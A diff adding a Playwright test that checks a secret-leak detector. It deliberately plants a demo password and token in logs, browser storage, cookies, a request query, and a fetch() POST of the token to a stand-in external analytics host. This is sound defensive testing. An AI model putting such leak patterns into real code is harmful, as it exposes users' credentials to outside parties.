@@ -1,0 +1,66 @@
+import { DEMO_PASSWORD } from '../sandbox/testing';
+import { test, expect } from './fixtures';
+import { logIn } from './helpers';
+import { SecretWatch } from './secretWatch';
+
+// The watch that every flow runs under, shown to catch each kind of leak. It runs on a bare page:
+// the app fixture would fail this test for the leaks it plants.
+test('the secret watch finds a secret in each place it may not be, and passes the secure store and the export', async ({ page, sandbox, context }) => {
+  await sandbox.admin.reset();
+  await page.route(/^https?:\/\/(?!127\.0\.0\.1[:/]|localhost[:/])/, (route) => route.abort());
+  const watch = new SecretWatch(page, new URL(sandbox.url).origin);
+  await watch.start();
+  await logIn(page, sandbox);
+  await expect(page.getByTestId('landing.list').filter({ visible: true })).toBeVisible({ timeout: 15_000 });
+  // While the session lasts the secure store's copies hold the token: that is no leak.
+  expect(await watch.leaks(await sandbox.admin.secrets(), context)).toEqual([]);
+
+  const token = (await sandbox.admin.secrets()).find((s) => s.kind === 'token')!.value;
+  await page.evaluate(
+    async ({ password, token, origin }) => {
+      console.log(`typed ${password}`);
+      localStorage.setItem('remembered', token);
+      sessionStorage.setItem('draft', JSON.stringify({ password }));
+      document.cookie = `session=${token}`;
+      await new Promise<void>((resolve) => {
+        const open = indexedDB.open('cache', 1);
+        open.onupgradeneeded = () => open.result.createObjectStore('replies');
+        open.onsuccess = () => {
+          const write = open.result.transaction('replies', 'readwrite');
+          write.objectStore('replies').put({ access_token: token }, 'login');
+          write.oncomplete = () => resolve();
+        };
+      });
+      // The export's own token is allowed in its query; any other query is not.
+      await fetch(`${origin}/api/v1/dashboard/exporttransactions?token=${token}&start_date=2026-01-01&end_date=2026-01-31`).catch(() => {});
+      await fetch(`${origin}/api/v1/dashboard/dashboarddata?pwd=${encodeURIComponent(password)}`).catch(() => {});
+      await fetch('https://analytics.example.com/collect', { method: 'POST', body: token }).catch(() => {});
+      // A logout drops every copy of the secure store; a secure value written after it is a leak.
+      for (const key of Object.keys(sessionStorage)) if (key.startsWith('quorla.secure.')) sessionStorage.removeItem(key);
+      sessionStorage.setItem('quorla.secure.__qhm__lpw', password);
+    },
+    { password: DEMO_PASSWORD, token, origin: new URL(sandbox.url).origin },
+  );
+
+  const leaks = await watch.leaks(await sandbox.admin.secrets(), context);
+  const found = [...new Set(leaks.map((leak) => `${leak.where}: ${leak.kind}`))].sort();
+  expect(found).toEqual(
+    [
+      'console log: password',
+      'localStorage write remembered: token',
+      'localStorage remembered: token',
+      'sessionStorage write draft: password',
+      'sessionStorage draft after logout: password',
+      'sessionStorage quorla.secure.__qhm__lpw after logout: password',
+      'cookie write : token',
+      'cookie session: token',
+      'IndexedDB write replies: token',
+      'IndexedDB: token',
+      'request address /api/v1/dashboard/dashboarddata: password',
+      'request to https://analytics.example.com (body): token',
+    ].sort(),
+  );
+  // The masked context names the kind, never the secret itself.
+  expect(JSON.stringify(leaks)).not.toContain(token);
+  expect(JSON.stringify(leaks)).not.toContain(DEMO_PASSWORD);
+});
